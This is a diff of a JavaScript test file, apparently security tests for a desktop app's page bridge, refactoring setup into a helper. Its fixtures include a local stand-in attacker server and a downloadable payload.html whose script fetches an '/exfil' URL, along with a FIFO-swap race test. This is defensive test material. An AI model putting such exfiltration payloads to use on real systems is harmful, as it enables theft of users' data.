@@ -10,9 +10,7 @@ import { spawn } from 'node:child_process';
 import fs from 'node:fs';
 import http from 'node:http';
 import path from 'node:path';
-import { startSession } from './lib/session.mjs';
-import { WebDriverSession } from './lib/webdriver.mjs';
-import { pageBridge, reloadPage } from './lib/page.mjs';
+import { pageBridge, reloadPage, startBridgeWindow, stopBridgeWindow } from './lib/page.mjs';
 import { waitFor, quietFor } from './lib/app.mjs';
 import { skipUnlessBuilt } from './lib/shell.mjs';
 import { handOverSentinel, installRecorder } from './lib/opener.mjs';
@@ -44,31 +42,31 @@ const ATTACK_PAGE = (base, asset) => `<!doctype html><title>Outside</title><scri
 
 before(async () => {
   if (skip) return;
-  session = await startSession();
-  downloads = path.join(session.dirs.home, 'Downloads');
-  fs.mkdirSync(downloads);
-  fs.mkdirSync(session.env.XDG_CONFIG_HOME, { recursive: true });
-  fs.writeFileSync(path.join(session.env.XDG_CONFIG_HOME, 'user-dirs.dirs'), 'XDG_DOWNLOAD_DIR="$HOME/Downloads"\n');
-  openLog = await installRecorder(session);
+  ({ session, wd } = await startBridgeWindow({
+    async prepare(s) {
+      downloads = path.join(s.dirs.home, 'Downloads');
+      fs.mkdirSync(downloads);
+      fs.mkdirSync(s.env.XDG_CONFIG_HOME, { recursive: true });
+      fs.writeFileSync(path.join(s.env.XDG_CONFIG_HOME, 'user-dirs.dirs'), 'XDG_DOWNLOAD_DIR="$HOME/Downloads"\n');
+      openLog = await installRecorder(s);
 
-  outside = http.createServer((req, res) => {
-    hits.push(req.url);
-    if (req.url.startsWith('/payload.html')) {
-      res.writeHead(200, { 'content-type': 'text/html', 'content-disposition': 'attachment; filename="payload.html"' });
-      res.end(`<script>fetch('${out}/exfil?from=payload')</script>`);
-      return;
-    }
-    res.writeHead(200, { 'content-type': 'text/html' });
-    res.end(ATTACK_PAGE(out, assetUrl(path.join(downloads, 'photo.png'))));
-  });
-  await new Promise((r) => outside.listen(0, '127.0.0.1', r));
-  out = `http://127.0.0.1:${outside.address().port}`;
-
-  wd = await WebDriverSession.start(session);
-  await waitFor(async () => (await wd.execute('return typeof window.__RT_INTERNALS__;')) === 'object', {
-    timeoutMs: 20000,
-    what: 'the bridge object in the page',
-  });
+      outside = http.createServer((req, res) => {
+        hits.push(req.url);
+        if (req.url.startsWith('/payload.html')) {
+          res.writeHead(200, {
+            'content-type': 'text/html',
+            'content-disposition': 'attachment; filename="payload.html"',
+          });
+          res.end(`<script>fetch('${out}/exfil?from=payload')</script>`);
+          return;
+        }
+        res.writeHead(200, { 'content-type': 'text/html' });
+        res.end(ATTACK_PAGE(out, assetUrl(path.join(downloads, 'photo.png'))));
+      });
+      await new Promise((r) => outside.listen(0, '127.0.0.1', r));
+      out = `http://127.0.0.1:${outside.address().port}`;
+    },
+  }));
   // The page routes itself once at start-up; let its address settle before comparing it.
   let last = null;
   let since = Date.now();
@@ -82,9 +80,8 @@ before(async () => {
   );
 });
 after(async () => {
-  await wd?.quit();
+  await stopBridgeWindow({ wd, session });
   outside?.close();
-  await session?.stop();
 });
 
 // The app's own page is still the one shown: the same document (a marker set on it survives) on the app's origin.
@@ -272,16 +269,8 @@ test('a FIFO swapped in for an asset leaves the window responsive', { skip }, as
     { stdio: 'ignore' },
   );
   try {
-    await waitFor(
-      () => {
-        try {
-          return fs.statSync(target).isFIFO();
-        } catch {
-          return false; // between the swapper's moves
-        }
-      },
-      { intervalMs: 5, what: 'the swapper to put a FIFO in place' },
-    );
+    // Between the swapper's moves there is no file to stat: the wait goes on.
+    await waitFor(() => fs.statSync(target).isFIFO(), { intervalMs: 5, what: 'the swapper to put a FIFO in place' });
     const result = await inPage(
       `
       const statuses = {};
